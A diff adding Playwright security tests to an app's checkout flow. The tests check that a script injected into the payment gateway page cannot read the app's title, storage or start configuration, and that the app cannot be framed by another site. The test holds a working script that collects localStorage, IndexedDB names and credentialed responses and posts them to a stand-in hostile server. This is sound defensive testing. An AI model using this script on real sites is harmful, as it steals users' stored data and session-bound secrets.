@@ -7,6 +7,7 @@ import { SubscriptionPage } from "./pages/subscription_page";
 import { createAccount } from "./support/device_control";
 import { devHeaders, type StackInfo } from "./support/stack";
 import { expect, test } from "./support/fixtures";
+import { HostileSite } from "./support/hostile_site";
 
 // Sign-in hashes passwords and the shop waits on the gateway: generous limits for a busy machine.
 test.describe.configure({ timeout: 120_000 });
@@ -334,5 +335,89 @@ test.describe("what the payment page is not trusted with", () => {
     await expect(page.getByRole("region", { name: "Current Subscription" })).toContainText(
       "Standard 12 Months",
     );
+  });
+
+  test.describe("a hostile script in the gateway's page", () => {
+    // What the script reaches of the app: its page, its storage, its start configuration.
+    const reach = `(async function () {
+  var found = { origin: location.origin };
+  try { found.appTitle = window.parent.document.title; } catch (error) { found.appTitle = null; }
+  try { found.storage = JSON.stringify(window.parent.localStorage); } catch (error) { found.storage = null; }
+  found.ownStorage = JSON.stringify(localStorage);
+  found.databases = (await indexedDB.databases()).map(function (db) { return db.name; });
+  var origins = [location.origin].concat(Array.from(location.ancestorOrigins));
+  found.startConfig = [];
+  for (var i = 0; i < origins.length; i++) {
+    try {
+      var reply = await fetch(origins[i] + "/__dadorov/start", { credentials: "include" });
+      found.startConfig.push(reply.status + " " + (await reply.text()));
+    } catch (error) { found.startConfig.push(String(error)); }
+  }
+  await fetch(REPORT, { method: "POST", mode: "no-cors", body: JSON.stringify(found) });
+})();`;
+    const site = new HostileSite({
+      "/reach.js": { type: "text/javascript", body: reach },
+      "/frames-the-app.html": {
+        type: "text/html",
+        body: '<!DOCTYPE html><title>framing</title><iframe id="app"></iframe>',
+      },
+    });
+
+    test.beforeAll(() => site.start());
+    test.afterAll(() => site.stop());
+
+    test("reaches none of the app: its page, storage and start configuration stay closed", async ({
+      page,
+      stack,
+      account,
+      openApp,
+      device,
+    }) => {
+      const script = reach.replace("REPORT", JSON.stringify(`${site.origin}/report`));
+      site.pages["/reach.js"] = { type: "text/javascript", body: script };
+      await page.route(
+        (url) => /^\/checkout\/[^/]+$/.test(url.pathname),
+        async (route) => {
+          const reply = await route.fetch();
+          const body = (await reply.text()).replace(
+            "</head>",
+            `<script src="${site.origin}/reach.js"></script></head>`,
+          );
+          await route.fulfill({ response: reply, body });
+        },
+      );
+      // The site is reached through the test's own hands, as a page on a public host would be.
+      await page.route(`${site.origin}/**`, async (route) =>
+        route.fulfill({ response: await route.fetch() }),
+      );
+      const shop = await openShop(page, account, openApp);
+      await startPayment(shop);
+      await expect.poll(() => site.received().length, { timeout: 20_000 }).toBeGreaterThan(0);
+      const report = JSON.stringify(site.received());
+      const found = site.received()[0] as { appTitle: string | null; storage: string | null };
+      expect(found.appTitle).toBeNull();
+      expect(found.storage).toBeNull();
+      expect(report).not.toContain(stack.secret);
+      expect(report).not.toContain(device.id);
+      expect(report).not.toContain("dadorov.");
+    });
+
+    test("cannot show the app inside a page of its own", async ({ page, stack }) => {
+      await page.goto(`${site.origin}/frames-the-app.html`);
+      const loaded = page.evaluate(
+        (address) =>
+          new Promise<void>((resolve) => {
+            const frame = document.getElementById("app") as HTMLIFrameElement;
+            frame.onload = () => resolve();
+            frame.src = address;
+          }),
+        stack.appUrl,
+      );
+      await loaded;
+      await expect(page.frameLocator("#app").getByRole("heading", { name: "DADOrov" })).toHaveCount(
+        0,
+      );
+      await expect(page.frameLocator("#app").locator("#root")).toHaveCount(0);
+    });
   });
 });
